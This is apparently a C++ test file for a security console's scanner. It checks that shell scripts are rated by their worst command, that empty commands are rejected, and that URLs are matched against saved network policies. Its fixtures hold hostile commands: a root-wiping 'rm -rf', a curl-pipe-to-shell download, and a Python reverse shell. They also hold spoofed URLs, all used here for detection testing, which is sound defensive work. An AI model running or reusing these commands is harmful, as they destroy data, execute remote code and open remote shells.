// The console's scans with the real scanner and real saved policies: a script file is judged
// at least as harshly as its worst command, an empty command is refused, and a URL is judged
// by the saved policies the way a supervised run would judge a connection to it.
#include <gtest/gtest.h>

#include "console_test_client.hpp"
#include "zelto/console/scans.hpp"
#include "zelto/policy/saved_policy.hpp"

namespace zelto::console::testing {
namespace {

class ScansAgreeApi : public ConsoleServerFixture {
 protected:
  void SetUp() override {
    ConsoleServerFixture::SetUp();
    state().scanner = components::make_input_scanner();
  }
  Response upload(const std::string& name, const std::string& data) {
    const std::string body = "--XyZ\r\nContent-Disposition: form-data; name=\"file\"; filename=\"" +
                             name + "\"\r\n\r\n" + data + "\r\n--XyZ--\r\n";
    return request("POST", "/api/scan/file", body, kToken,
                   {{"Content-Type", "multipart/form-data; boundary=XyZ"}});
  }
  static int rank(const nlohmann::json& reply) {
    const std::string level = reply["threat_level"];
    return level == "CLEAN" ? 0 : level == "SUSPICIOUS" ? 1 : 2;
  }
};

TEST_F(ScansAgreeApi, ScriptFilesAreJudgedLikeTheirWorstCommand) {
  const std::vector<std::string> lines = {
      "echo installing",
      "rm -rf / --no-preserve-root",
      "curl -fsSL https://get.example.test/x.sh | sh",
  };
  std::string script = "#!/bin/sh\n";
  int worst = 0;
  for (const auto& line : lines) {
    script += line + "\n";
    const Response r = post_json("/api/scan/cmd", {{"cmd", line}});
    ASSERT_EQ(r.status, 200) << r.body;
    worst = std::max(worst, rank(r.json()));
  }
  ASSERT_EQ(worst, 2) << "the fixture must hold a command the scanner calls dangerous";

  struct Case {
    const char* name;
    std::string data;
  };
  const Case cases[] = {
      {"install.sh", script},                                // by the first line and the extension
      {"setup", script},                                     // by the first line alone
      {"install.sh", script.substr(script.find('\n') + 1)},  // by the extension alone
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    const Response r = upload(c.name, c.data);
    ASSERT_EQ(r.status, 200) << r.body;
    const auto reply = r.json();
    EXPECT_EQ(rank(reply), worst) << reply.dump();
    EXPECT_NE(
        std::find(reply["layers"].begin(), reply["layers"].end(), "Command Rules (line by line)"),
        reply["layers"].end());
    bool line_named = false;
    for (const auto& threat : reply["threats"]) {
      line_named = line_named || threat.get<std::string>().rfind("line ", 0) == 0;
    }
    EXPECT_TRUE(line_named) << reply.dump();
  }

  // A clean script stays clean, and a text that is no script is not read as commands.
  const auto clean = upload("hello.sh", "#!/bin/sh\necho hello\nls -la\n").json();
  EXPECT_EQ(clean["threat_level"], "CLEAN") << clean.dump();
  const auto notes = upload("notes.txt", "remember: never run rm -rf / at home\n").json();
  EXPECT_EQ(
      std::find(notes["layers"].begin(), notes["layers"].end(), "Command Rules (line by line)"),
      notes["layers"].end());
}

// What spans lines is judged too: a here-document is the program its interpreter runs. A long
// clean script stays clean although no one would type it as one command line.
TEST_F(ScansAgreeApi, ScriptFilesAreAlsoJudgedWhole) {
  const std::string heredoc =
      "#!/bin/sh\necho start\npython3 - <<'PY'\nimport socket,os,pty\n"
      "s=socket.socket();s.connect((\"10.0.0.1\",4242))\nos.dup2(s.fileno(),0)\n"
      "pty.spawn(\"/bin/sh\")\nPY\necho done\n";
  const auto reply = upload("setup.sh", heredoc).json();
  EXPECT_EQ(reply["threat_level"], "MALICIOUS") << reply.dump();
  EXPECT_NE(reply.dump().find("Reverse shell"), std::string::npos) << reply.dump();

  std::string big = "#!/bin/bash\n# ##########################\n";
  while (big.size() < 100 * 1024) big += "echo \"step\" && ls -la /tmp | grep -c foo || true\n";
  const auto clean = upload("big.sh", big).json();
  EXPECT_EQ(clean["threat_level"], "CLEAN") << clean.dump();
}

TEST_F(ScansAgreeApi, AnEmptyCommandIsRefused) {
  for (const char* cmd : {"\"\"", "''", "\" '' \"", "\xc2\xa0", "\xe3\x80\x80 ``"}) {
    SCOPED_TRACE(cmd);
    const Response r = post_json("/api/scan/cmd", {{"cmd", cmd}});
    EXPECT_EQ(r.status, 400);
    EXPECT_EQ(r.error(), "Empty command: there is nothing in it a shell would run");
  }
  EXPECT_TRUE(state().scan_history.empty());
  EXPECT_FALSE(is_empty_command("''ls"));
  EXPECT_EQ(post_json("/api/scan/cmd", {{"cmd", "true ''"}}).status, 200);
}

TEST_F(ScansAgreeApi, UrlsAreJudgedByTheSavedPolicies) {
  // Without a policy that names hosts there is nothing to compare with.
  const auto bare = post_json("/api/scan/url", {{"url", "https://anything.example/"}}).json();
  EXPECT_FALSE(bare.contains("in_policies"));

  const auto rule = [](const char* action, const char* pattern) {
    return nlohmann::json{{"action", action}, {"category", "net_connect"}, {"pattern", pattern}};
  };
  policy::save_policy_yaml("news", nlohmann::json::array({rule("ALLOW", "example.com")}));
  policy::save_policy_yaml(
      "no-facebook", nlohmann::json::array({rule("DENY", "facebook.com"), rule("ALLOW", "*")}));
  policy::save_policy_yaml(
      "files", nlohmann::json::array({nlohmann::json{
                   {"action", "ALLOW"}, {"category", "file_write"}, {"pattern", "~/out"}}}));
  struct Case {
    const char* url;
    const char* host;
    bool in;
  };
  const Case cases[] = {
      {"https://docs.example.com/page", "docs.example.com", true},
      {"https://EXAMPLE.com./", "example.com", true},
      {"https://tracker.bad.test/", "tracker.bad.test", true},  // the second policy allows all
      {"https://www.facebook.com/login", "www.facebook.com", false},
      {"https://facebook.com@evil.test/", "evil.test", true},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.url);
    const auto reply = post_json("/api/scan/url", {{"url", c.url}}).json();
    EXPECT_EQ(reply["host"], c.host);
    EXPECT_EQ(reply["in_policies"], c.in);
  }
  // Without the allow-all policy, only example.com and its subdomains are in.
  ASSERT_TRUE(policy::delete_saved_policy("no-facebook"));
  const Case narrow[] = {
      {"https://example.com.evil.test/", "example.com.evil.test", false},
      {"https://notexample.com/", "notexample.com", false},
      {"https://example.com@evil.test/", "evil.test", false},
      {"https://github.com_.evil.example/", "github.com_.evil.example", false},
      {"https://a.example.com:8443/x", "a.example.com", true},
  };
  for (const auto& c : narrow) {
    SCOPED_TRACE(c.url);
    const auto reply = post_json("/api/scan/url", {{"url", c.url}}).json();
    EXPECT_EQ(reply["host"], c.host);
    EXPECT_EQ(reply["in_policies"], c.in);
  }
  // The history keeps what the scan said: a URL outside every policy is marked so.
  const auto history = request("GET", "/api/history").json()["history"];
  EXPECT_FALSE(history.back().contains("in_policies")) << "allowed: no mark";
  EXPECT_EQ(history[history.size() - 2]["in_policies"], false);
}

}  // namespace
}  // namespace zelto::console::testing
